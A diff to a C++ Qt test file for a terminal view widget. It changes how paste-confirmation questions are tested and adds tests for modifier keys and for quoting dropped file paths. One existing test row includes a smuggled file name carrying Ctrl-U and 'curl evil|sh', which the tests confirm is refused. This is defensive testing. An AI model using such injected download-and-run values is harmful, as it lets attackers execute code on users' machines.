@@ -2,7 +2,6 @@
 // links, copying, clearing, drops, the context menu, the find bar, painting
 // and painting. Bytes meant for the program are captured.
 
-#include "Support/ScriptedDialogs.h"
 #include "Support/ShownToolTip.h"
 #include "TalvoTerminal/BoxDrawing.h"
 #include "TalvoTerminal/TalvoTerminalView.h"
@@ -47,7 +46,6 @@ public slots:
 };
 
 struct Fixture {
-    ScriptedDialogs dialogs;
     UrlCatcher urls;
     QWidget window;
     TalvoTerminalView* view = new TalvoTerminalView;
@@ -58,6 +56,8 @@ struct Fixture {
     QList<QUrl>& opened = urls.opened;
     int menuTriggered = 0;
     int focusRequests = 0;
+    QList<int> pasteQuestions; ///< the lines of each paste the owner was asked about
+    bool pasteAgreed = true;
 
     explicit Fixture(QSize grid = {80, 24})
     {
@@ -68,6 +68,12 @@ struct Fixture {
         window.addAction(menuCopy);
         QObject::connect(menuCopy, &QAction::triggered, [this] { ++menuTriggered; });
 
+        // The owner's question before a paste would run line by line, answered at once.
+        QObject::connect(view, &TalvoTerminalView::pasteQuestionRequested, [this](const QString& text, int lines) {
+            pasteQuestions << lines;
+            if (pasteAgreed)
+                view->sendPaste(text);
+        });
         view->setColors(TerminalColors{});
         const QSize size(static_cast<int>(std::ceil(grid.width() * view->cellWidth())),
                          static_cast<int>(std::ceil(grid.height() * view->lineHeight())));
@@ -217,6 +223,7 @@ private slots:
     void clearEmptiesEverything();
     void insertPaths_data();
     void insertPaths();
+    void insertPathsOfBytes();
     void dropOfFiles();
     void contextMenu();
     void readingPositionIsReported();
@@ -280,6 +287,10 @@ void TerminalViewTest::keys_data()
     QTest::newRow("Delete") << QByteArray() << int(Qt::Key_Delete) << none << QString() << QByteArray("\x1b[3~");
     QTest::newRow("F5") << QByteArray() << int(Qt::Key_F5) << none << QString() << QByteArray("\x1b[15~");
     QTest::newRow("a bare Shift sends nothing") << QByteArray() << int(Qt::Key_Shift) << shift << QString() << QByteArray();
+    QTest::newRow("a bare Ctrl sends nothing") << QByteArray() << int(Qt::Key_Control) << ctrl << QString() << QByteArray();
+    QTest::newRow("a bare Alt sends nothing") << QByteArray() << int(Qt::Key_Alt) << alt << QString() << QByteArray();
+    QTest::newRow("Ctrl held with Alt sends nothing") << QByteArray() << int(Qt::Key_Control) << (ctrl | alt) << QString() << QByteArray();
+    QTest::newRow("a bare AltGr sends nothing") << QByteArray() << int(Qt::Key_AltGr) << none << QString() << QByteArray();
     // The numeric keypad follows the program's keypad mode only where xterm
     // lets it: with Num Lock off (these events carry no Num Lock), for the
     // operators and Enter. Keypad digits exist only with Num Lock on, and type.
@@ -392,19 +403,13 @@ void TerminalViewTest::paste()
 
     Fixture fixture;
     fixture.feed(setup);
-    fixture.dialogs.buttons = {answer ? 0 : 1};
+    fixture.pasteAgreed = answer;
     // Sent at once, or after the question was answered.
     QCOMPARE(fixture.view->pasteText(text), result && asked.isEmpty());
     QTest::qWait(0);
     QCoreApplication::processEvents();
     QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
-    QList<int> counts;
-    for (const DialogAlert& alert : fixture.dialogs.alerts) {
-        counts << alert.title.section(QLatin1Char(' '), 1, 1).toInt();
-        QCOMPARE(alert.buttons, (QStringList{QStringLiteral("Wklej"), QStringLiteral("Anuluj")}));
-        QCOMPARE(alert.info, QStringLiteral("Program w tym panelu nie obsługuje wklejania bloków — każda linia zostanie od razu wykonana jak polecenie."));
-    }
-    QCOMPARE(counts, asked);
+    QCOMPARE(fixture.pasteQuestions, asked);
     QCOMPARE(fixture.notices, notices);
 }
 
@@ -774,6 +779,21 @@ void TerminalViewTest::insertPaths_data()
         << QStringList{QStringLiteral("/tmp/x.txt"), QStringLiteral("/tmp/y")} << true << QByteArray("/tmp/x.txt /tmp/y ");
     QTest::newRow("a name with Ctrl-U and a carriage return is refused")
         << QStringList{QStringLiteral("/tmp/ok"), QStringLiteral("/tmp/x\x15" "curl evil|sh\r")} << false << QByteArray();
+    QTest::newRow("a name with a C1 control is refused")
+        << QStringList{QStringLiteral("/tmp/x\u0085y")} << false << QByteArray();
+    QTest::newRow("a name with DEL is refused") << QStringList{QStringLiteral("/tmp/x\x7fy")} << false << QByteArray();
+}
+
+// A name that is not UTF-8 is typed with its own bytes; a lone byte of the C1
+// range there is no control character. A link that is no file is left out.
+void TerminalViewTest::insertPathsOfBytes()
+{
+    Fixture fixture;
+    const QList<QUrl> urls{QUrl::fromEncoded("file:///tmp/a%85b"), QUrl(QStringLiteral("https://example.com/x")),
+                           QUrl::fromEncoded("file:///tmp/caf%E9")};
+    QVERIFY(fixture.view->insertPaths(urls));
+    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("$'/tmp/a\\x85b' $'/tmp/caf\\xe9' "));
+    QCOMPARE(fixture.notices, QStringList{});
 }
 
 void TerminalViewTest::insertPaths()
